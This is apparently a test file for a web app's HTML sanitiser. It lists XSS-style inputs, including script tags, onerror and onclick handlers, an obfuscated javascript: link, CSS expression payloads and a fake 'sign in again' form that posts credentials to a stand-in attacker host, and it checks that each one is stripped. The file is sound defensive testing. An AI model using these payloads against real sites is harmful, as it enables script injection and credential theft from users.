import { loadServerHtmlSanitizer, sanitizeServerHtml, VQ_FRAME_SANDBOX } from './server-html';

function clean(text: string, frames = false): HTMLDivElement {
  const holder = document.createElement('div');
  holder.appendChild(sanitizeServerHtml(text, { frames }));
  return holder;
}

describe('sanitizeServerHtml', () => {
  beforeAll(() => loadServerHtmlSanitizer());

  it.each([
    ['a script element', '<p>Hi</p><script>window.hacked = 1</script>', 'script'],
    ['an onerror handler', '<img src="https://x.test/a.png" onerror="window.hacked=1">', '[onerror]'],
    ['an onclick handler', '<p onclick="window.hacked=1">Tap</p>', '[onclick]'],
    ['a javascript: link', '<a href="javascript:alert(1)">go</a>', '[href]'],
    ['an obfuscated javascript: link', '<a href=" jav&#x09;ascript:alert(1)">go</a>', '[href]'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD4=">go</a>', '[href]'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">go</a>', '[href]'],
    [
      'SVG with a script',
      '<svg><script>window.hacked=1</script><circle r="4"/></svg>',
      'svg, script, circle',
    ],
    ['SVG with an onload handler', '<svg onload="window.hacked=1"></svg>', 'svg, [onload]'],
    ['a style element', '<style>body { display: none }</style><p>x</p>', 'style'],
    ['a style with expression', '<p style="width: expression(alert(1))">x</p>', '[style]'],
    ['a style with a script URL', '<p style="background: url(javascript:alert(1))">x</p>', '[style]'],
    ['a frame with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', 'iframe, [srcdoc]'],
    ['a frame loading a script URL', '<iframe src="javascript:alert(1)"></iframe>', 'iframe'],
    ['a frame over plain http', '<iframe src="http://insecure.test/embed"></iframe>', 'iframe'],
    ['an object element', '<object data="https://x.test/a.swf"></object>', 'object'],
    ['an embed element', '<embed src="https://x.test/a.swf">', 'embed'],
    ['a form action script', '<form action="javascript:alert(1)"><button>Go</button></form>', '[action]'],
    [
      'a fake sign-in form that posts elsewhere',
      '<form action="https://evil.test/steal" method="post"><input name="email">' +
        '<input type="password" name="password"><button type="submit">Sign in again</button></form>',
      'form, input, button, [action]',
    ],
    [
      'a form control outside a form',
      '<input type="password" form="f"><button formaction="https://evil.test">Go</button>',
      'input, button, [formaction]',
    ],
    [
      'a select and a text area',
      '<select><option>a</option></select><textarea>note</textarea>',
      'select, textarea',
    ],
    [
      'a form address on another element',
      '<a href="https://ok.test" formaction="https://evil.test">x</a>',
      '[formaction]',
    ],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test">', 'meta'],
    ['a base element', '<base href="https://evil.test/">', 'base'],
    ['a data: image', '<img src="data:image/svg+xml;base64,PHN2Zz4=">', 'img'],
  ])('drops %s', (_name, text, selector) => {
    // Frames allowed here, so the frame cases show that even organiser frames lose these.
    const holder = clean(text, true);
    expect(holder.querySelector(selector)).toBeNull();
    expect(holder.innerHTML).not.toMatch(/hacked|alert\(|javascript:|vbscript:|expression/i);
  });

  it.each(['fixed', 'absolute', 'sticky', 'FIXED !important', '-webkit-sticky'])(
    'takes position %s out of an inline style and keeps the rest',
    (position) => {
      const holder = clean(`<div style="position: ${position}; top: 0; color: red">overlay</div>`);
      const div = holder.querySelector('div') as HTMLElement;
      expect(div.style.position).toBe('');
      expect(div.style.color).toBe('red');
      expect(div.textContent).toBe('overlay');
    },
  );

  it('keeps ordinary markup: paragraphs, lists, tables, links, images, formatting and styles', () => {
    const holder = clean(
      '<h2>Welcome</h2><p style="text-align: center; position: relative">Hello <b>all</b> <em>you</em></p>' +
        '<ul><li>One</li><li>Two</li></ul><ol><li>First</li></ol>' +
        '<table><tbody><tr><td>Cell</td></tr></tbody></table>' +
        '<a href="https://example.test/page" title="t">site</a> <a href="mailto:a@b.test">mail</a> ' +
        '<a href="tel:+100">call</a> <a href="/demo/people/1">person</a>' +
        '<img src="https://example.test/a.png" alt="A" width="20">',
    );
    expect(holder.querySelector('h2')?.textContent).toBe('Welcome');
    const p = holder.querySelector('p') as HTMLElement;
    expect(p.style.textAlign).toBe('center');
    expect(p.style.position).toBe('relative');
    expect(holder.querySelectorAll('li')).toHaveLength(3);
    expect(holder.querySelector('td')?.textContent).toBe('Cell');
    expect(Array.from(holder.querySelectorAll('a')).map((a) => a.getAttribute('href'))).toEqual([
      'https://example.test/page',
      'mailto:a@b.test',
      'tel:+100',
      '/demo/people/1',
    ]);
    expect(holder.querySelector('img')?.getAttribute('src')).toBe('https://example.test/a.png');
    expect(holder.querySelector('img')?.getAttribute('alt')).toBe('A');
  });

  it('marks every link noopener, also against a server "opener"', () => {
    const holder = clean('<a href="https://x.test" rel="opener nofollow">x</a><a href="/y">y</a>');
    const rels = Array.from(holder.querySelectorAll('a')).map((a) => a.getAttribute('rel'));
    expect(rels).toEqual(['nofollow noopener', 'noopener']);
  });

  it('keeps an https frame only where frames are allowed, always sandboxed', () => {
    const frame = '<iframe src="https://video.test/embed/1" width="560" allowfullscreen></iframe>';
    expect(clean(frame).querySelector('iframe')).toBeNull();
    const kept = clean(frame, true).querySelector('iframe') as HTMLIFrameElement;
    expect(kept.getAttribute('src')).toBe('https://video.test/embed/1');
    expect(kept.getAttribute('sandbox')).toBe(VQ_FRAME_SANDBOX);
    expect(kept.hasAttribute('allowfullscreen')).toBe(true);
  });

  it("gives a frame of the page's own origin no same-origin right", () => {
    const own = window.location.origin.replace('http:', 'https:');
    vi.spyOn(window, 'location', 'get').mockReturnValue({ ...window.location, origin: own });
    const kept = clean(`<iframe src="${own}/page"></iframe>`, true).querySelector('iframe');
    vi.restoreAllMocks();
    expect(kept?.getAttribute('sandbox')).not.toContain('allow-same-origin');
    expect(kept?.getAttribute('sandbox')).toContain('allow-scripts');
  });

  it('drops every image, also ordinary ones, when the text embeds a data image', () => {
    const holder = clean(
      '<p>Before</p><img src="data:image/png;base64,AAAA"><img src="https://x.test/a.png"><p>After</p>',
    );
    expect(holder.querySelectorAll('img')).toHaveLength(0);
    expect(holder.textContent).toBe('BeforeAfter');
  });

  it('shows a template expression literally', () => {
    expect(clean('<p>{{ 1 + 1 }}</p>').textContent).toBe('{{ 1 + 1 }}');
  });
});

describe('the sanitiser before its library has loaded', () => {
  it('refuses to return any markup until loaded, then sanitises', async () => {
    vi.resetModules();
    const fresh = await import('./server-html');
    expect(fresh.serverHtmlSanitizerReady()).toBe(false);
    expect(() => fresh.sanitizeServerHtml('<p onclick="x()">Hi</p>')).toThrow();
    await Promise.all([fresh.loadServerHtmlSanitizer(), fresh.loadServerHtmlSanitizer()]);
    expect(fresh.serverHtmlSanitizerReady()).toBe(true);
    const holder = document.createElement('div');
    holder.appendChild(fresh.sanitizeServerHtml('<p onclick="x()">Hi</p>'));
    expect(holder.innerHTML).toBe('<p>Hi</p>');
  });
});
